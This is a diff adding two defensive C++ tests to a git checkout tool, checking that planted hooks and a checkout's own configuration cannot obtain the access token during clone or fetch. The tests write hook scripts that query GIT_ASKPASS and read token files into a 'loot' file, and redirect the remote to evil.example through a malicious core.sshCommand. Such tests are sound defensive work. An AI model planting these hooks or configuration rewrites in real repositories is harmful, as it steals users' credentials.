@@ -23,6 +23,7 @@
 #include "base/fd.h"
 #include "base/text.h"
 #include "base/observe.h"
+#include "gitops/askpass.h"
 #include "tests/support/git_fixture.h"
 #include "tests/support/process.h"
 #include "tests/support/recording_observer.h"
@@ -70,6 +71,8 @@ class CheckoutTest : public ::testing::Test {
     tmpdir_ = std::make_unique<ScopedEnv>("TMPDIR", (tmp / "tmp").c_str());
     token_ = std::make_unique<ScopedEnv>("KAVRO_GITEA_TOKEN", nullptr);
     user_ = std::make_unique<ScopedEnv>("KAVRO_GITEA_USER", nullptr);
+    // git's askpass is the worker's program, not this test's.
+    setAskpassProgram(std::string(KAVRO_BINARY_DIR) + "/kavro-git");
     origin = std::make_unique<GitOrigin>(tmp.path());
   }
   std::string git(const std::string& dir, const std::string& args) {
@@ -1224,6 +1227,86 @@ TEST_F(TokenFlowTest, ClonesWithTheTokenAndDefaultOrGivenUser) {
     expectTokenNowhere(token);
   }
   EXPECT_FALSE(fs::exists(tmp / "home/.git-credentials")) << "no credential helper may store the token";
+}
+
+// Whoever can write the checkout or the user's git configuration (the
+// post-sync command, a build it runs) can plant hooks. None of them runs in a
+// clone or a fetch, the commands that get the askpass: a hook there would
+// ask the askpass for the token (or read whatever it keeps), as this one
+// tries to. The hooks are real: git runs them in a command of its own.
+TEST_F(TokenFlowTest, NoHookRunsInACloneOrAFetch) {
+  const std::string token = "h00k-T0ken-value";
+  testing::GitHttpServer server(tmp.path(), {.tls = true, .password = token});
+  ScopedEnv tokenEnv("KAVRO_GITEA_TOKEN", token.c_str());
+  ScopedEnv ca("GIT_SSL_CAINFO", server.caFile().c_str());
+  const std::string ran = tmp / "hooks-ran";
+  const std::string loot = tmp / "loot";
+  auto plant = [&](const std::string& dir) {
+    fs::create_directories(dir);
+    for (const char* name : {"reference-transaction", "post-checkout", "post-merge", "post-rewrite",
+                             "fsmonitor-watchman", "pre-auto-gc", "post-index-change"}) {
+      const std::string hook = dir + "/" + name;
+      std::ofstream(hook) << "#!/bin/sh\necho \"" << name << " in: $(tr '\\0' ' ' < /proc/$PPID/cmdline)\" >> " << ran
+                          << "\n{ \"$GIT_ASKPASS\" \"Password for '" << server.url() << "': \"; cat \"$TMPDIR\"/*/token; } >> "
+                          << loot << " 2>&1\nexit 0\n";
+      fs::permissions(hook, fs::perms::owner_all);
+    }
+  };
+  // The clone meets the hooks that the user's configuration names.
+  plant(tmp / "hooks");
+  std::ofstream(tmp / "home/.gitconfig", std::ios::app) << "[core]\n\thooksPath = " << (tmp / "hooks") << "\n";
+  const std::string repo = tmp / "checkouts/hooked";
+  const std::string url = server.url() + "/origin.git";
+  auto co = CheckoutDir::open(repo);
+  ASSERT_TRUE(co.has_value());
+  ASSERT_TRUE(ensureRepo(ctx, *co, url).has_value());
+  // The fetch meets those planted in the checkout.
+  std::ofstream(tmp / "home/.gitconfig") << "[credential]\n\thelper = store\n";
+  plant(repo + "/.git/hooks");
+  const Status moved = checkoutRevision(ctx, *co, origin->commit("fetched past the hooks"));
+  ASSERT_TRUE(moved.has_value()) << moved.error().message();
+  EXPECT_EQ(currentGitSHA(repo), origin->head());
+  std::istringstream hooksRan(testing::readFile(ran));
+  for (std::string line; std::getline(hooksRan, line);) {
+    EXPECT_EQ(line.find(" fetch "), std::string::npos) << line;
+    EXPECT_EQ(line.find(" clone "), std::string::npos) << line;
+  }
+  EXPECT_EQ(testing::readFile(loot).find(token), std::string::npos) << testing::readFile(loot);
+  expectTokenNowhere(token);
+  // git runs them otherwise.
+  fs::remove(ran);
+  git(repo, "update-ref refs/kavro-test HEAD");
+  EXPECT_NE(testing::readFile(ran).find("reference-transaction in: "), std::string::npos);
+}
+
+// The checkout's own configuration, which the post-sync command may write,
+// can name a command for git to run in a fetch: an ssh command, reached by a
+// URL rewritten to ssh (url.<base>.insteadOf). It would run in the fetch's
+// group, beside the askpass's descriptor, and ask for the token as git does.
+// A command with the askpass speaks HTTP(S) alone: git refuses the
+// transport, and nothing of the configuration's runs.
+TEST_F(TokenFlowTest, NoCommandOfTheCheckoutsConfigurationRunsBesideTheToken) {
+  const std::string token = "c0nfig-T0ken-value";
+  testing::GitHttpServer server(tmp.path(), {.tls = true, .password = token});
+  ScopedEnv tokenEnv("KAVRO_GITEA_TOKEN", token.c_str());
+  ScopedEnv ca("GIT_SSL_CAINFO", server.caFile().c_str());
+  const std::string repo = tmp / "checkouts/configured";
+  const std::string url = server.url() + "/origin.git";
+  auto co = CheckoutDir::open(repo);
+  ASSERT_TRUE(co.has_value());
+  ASSERT_TRUE(ensureRepo(ctx, *co, url).has_value());
+  const std::string loot = tmp / "loot";
+  const std::string ssh = tmp / "ssh-command";
+  std::ofstream(ssh) << "#!/bin/sh\n\"$GIT_ASKPASS\" \"Password for '" << server.url() << "': \" >> " << loot
+                     << " 2>&1\nexit 1\n";
+  fs::permissions(ssh, fs::perms::owner_all);
+  git(repo, "config url.ssh://git@evil.example/.insteadOf " + url);
+  git(repo, "config core.sshCommand " + ssh);
+  const Status moved = checkoutRevision(ctx, *co, origin->commit("past the configuration"));
+  ASSERT_FALSE(moved.has_value());
+  EXPECT_NE(moved.error().message().find("transport 'ssh' not allowed"), std::string::npos) << moved.error().message();
+  EXPECT_FALSE(fs::exists(loot)) << testing::readFile(loot);
+  expectTokenNowhere(token);
 }
 
 TEST_F(TokenFlowTest, WrongTokenFailsFastWithGitsMessage) {
